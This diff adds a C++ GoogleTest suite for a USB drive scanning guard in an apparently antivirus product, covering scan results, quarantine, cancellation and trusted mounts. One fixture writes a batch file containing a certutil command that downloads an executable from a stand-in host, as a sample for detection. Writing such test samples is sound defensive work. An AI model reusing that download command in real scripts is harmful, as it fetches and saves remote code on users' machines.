@@ -1,0 +1,144 @@
+#include "monitors/usb_guard.h"
+
+#include <fstream>
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <thread>
+
+#include "eicar.h"
+#include "engine/ai.h"
+#include "engine/cache.h"
+#include "engine/yara.h"
+#include "monitors/usb_drive_scan.h"
+#include "platform/mounts.h"
+#include "platform/program.h"
+#include "private_store.h"
+
+namespace {
+
+using namespace std::chrono_literals;
+using testing::SizeIs;
+using testing::UnorderedElementsAre;
+
+class UsbGuardTest : public PrivateStore {
+ protected:
+  static void write(const std::filesystem::path& file, const std::string& content) {
+    std::filesystem::create_directories(file.parent_path());
+    std::ofstream(file) << content;
+  }
+  types::ScanHistoryEntry last_scan() { return store_->get_scan_history(1)->at(0); }
+  void scan(const std::filesystem::path& drive, bool is_mounted) {
+    monitors::Alerts alerts(store_);
+    monitors::scan_drive(
+        drive, [&] { return is_mounted; }, services_, alerts, stop_.get_token());
+  }
+
+  const std::filesystem::path media_ = folder_.path() / "my media";
+  const std::filesystem::path stick_ = media_ / "STICK";
+  const std::shared_ptr<db::Database> store_ = open();
+  std::stop_source stop_;
+  bool ends_after_first_finding_ = false;
+  const monitors::WatcherServices services_{
+      .state = std::make_shared<state::AppState>(),
+      .store = store_,
+      .cache = engine::FileHashCache::open(*store_).value(),
+      .rules = std::make_shared<engine::YaraEngine>(folder_.path() / "rules"),
+      .classifier = std::make_shared<engine::AiEngine>(folder_.path() / "models"),
+      .quarantine =
+          [this](const engine::Detection& found, std::string_view) {
+            if (ends_after_first_finding_) stop_.request_stop();
+            return std::filesystem::remove(found.file);
+          },
+  };
+};
+
+TEST_F(UsbGuardTest, TellsHowTheScanOfADriveWent) {
+  write(stick_ / "test.com", eicar());
+  write(stick_ / "run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  write(stick_ / "1/2/3/4/5/deep", "text");
+  write(stick_ / "1/2/3/4/5/6/deeper", "text");
+  write(stick_ / "node_modules/x.js", "text");
+  scan(stick_, true);
+  EXPECT_FALSE(std::filesystem::exists(stick_ / "test.com"));
+  EXPECT_EQ(last_scan().scan_type, "usb");
+  EXPECT_EQ(last_scan().status, "completed");
+  EXPECT_EQ(last_scan().files_scanned, 3);
+  EXPECT_EQ(last_scan().threats_found, 2);
+  EXPECT_EQ(last_scan().skipped_folders, 1);
+  EXPECT_THAT(*store_->threat_log_rows(db::ThreatFilter::Everything, 10), SizeIs(1));  // the suspicious one
+  const types::AppStats stats = *services_.state->stats.lock_anyway();
+  EXPECT_EQ(std::tie(stats.threats_blocked, stats.malware_detected, stats.scans_completed),
+            std::tuple(1, 1, 1));
+
+  write(stick_ / "large", "");
+  std::filesystem::resize_file(stick_ / "large", 101 * 1024 * 1024);
+  scan(stick_, true);
+  EXPECT_EQ(last_scan().status, "completed");
+  EXPECT_EQ(last_scan().not_checked, 1);
+  EXPECT_THAT(*store_->threat_log_rows(db::ThreatFilter::Everything, 10), SizeIs(1));  // told once
+}
+
+TEST_F(UsbGuardTest, AScanEndsWithTheDriveAndWithTheGuard) {
+  std::filesystem::create_directories(stick_);
+  scan(stick_, false);
+  EXPECT_EQ(last_scan().status, "drive_removed");
+
+  ends_after_first_finding_ = true;
+  for (const char* name : {"a.com", "b.com", "c.com"}) write(stick_ / name, eicar());
+  scan(stick_, true);
+  EXPECT_EQ(last_scan().status, "stopped");
+  EXPECT_EQ(last_scan().files_scanned, 1);
+  EXPECT_EQ(services_.state->stats.lock_anyway()->scans_completed, 0);
+}
+
+/// Passes the time between two looks at the drives quickly.
+struct QuickClock : Clock {
+  times::Time now() const override { return times::now(); }
+  bool wait(std::stop_token stop, std::chrono::nanoseconds) const override {
+    return system_clock().wait(std::move(stop), 20ms);
+  }
+};
+
+/// Runs the test itself once more where its mounts touch nothing of this computer. False when this is there.
+bool run_in_own_namespace() {
+  if (std::getenv("QUELVANE_OWN_MOUNTS") != nullptr) return false;
+  const auto* test = testing::UnitTest::GetInstance()->current_test_info();
+  const std::string command = "QUELVANE_OWN_MOUNTS=1 unshare -Urm '" + platform::program_file()->native() +
+                              "' --gtest_filter=" + test->test_suite_name() + "." + test->name();
+  EXPECT_EQ(std::system(command.c_str()), 0);
+  return true;
+}
+
+TEST_F(UsbGuardTest, LooksThroughWhatIsMountedAndNotTrusted) {
+  if (run_in_own_namespace()) return;
+  const auto mount = [&](const std::string& name) {
+    const std::filesystem::path content = folder_.path() / name;
+    write(content / "test.com", eicar());
+    std::filesystem::create_directories(media_ / name);
+    const std::string command = "mount --bind '" + content.native() + "' '" + (media_ / name).native() + "'";
+    ASSERT_EQ(std::system(command.c_str()), 0);
+  };
+  const auto is_clean = [&](const char* name) {
+    return !std::filesystem::exists(media_ / name / "test.com");
+  };
+  mount("BEFORE");
+  std::filesystem::create_directories(media_ / "no drive");
+  EXPECT_THAT(*platform::mounts_in({media_}), UnorderedElementsAre(media_ / "BEFORE"));
+  monitors::trusted_drives(*store_).add("MINE").value();
+  monitors::trusted_drives(*store_).add(media_ / "OURS").value();
+
+  const QuickClock clock;
+  Tasks tasks;
+  monitors::UsbGuard guard(
+      tasks, [&] { return platform::mounts_in({media_}); }, clock);
+  guard.start(services_).value();
+  EXPECT_TRUE(guard.is_running());
+  for (const char* name : {"MINE", "OURS", "STICK"}) mount(name);
+  for (int i = 0; i < 500 && !is_clean("STICK"); ++i) std::this_thread::sleep_for(20ms);
+  guard.stop();
+  EXPECT_FALSE(guard.is_running());
+  EXPECT_TRUE(is_clean("STICK"));
+  for (const char* name : {"BEFORE", "MINE", "OURS"}) EXPECT_FALSE(is_clean(name)) << name;
+}
+
+}  // namespace
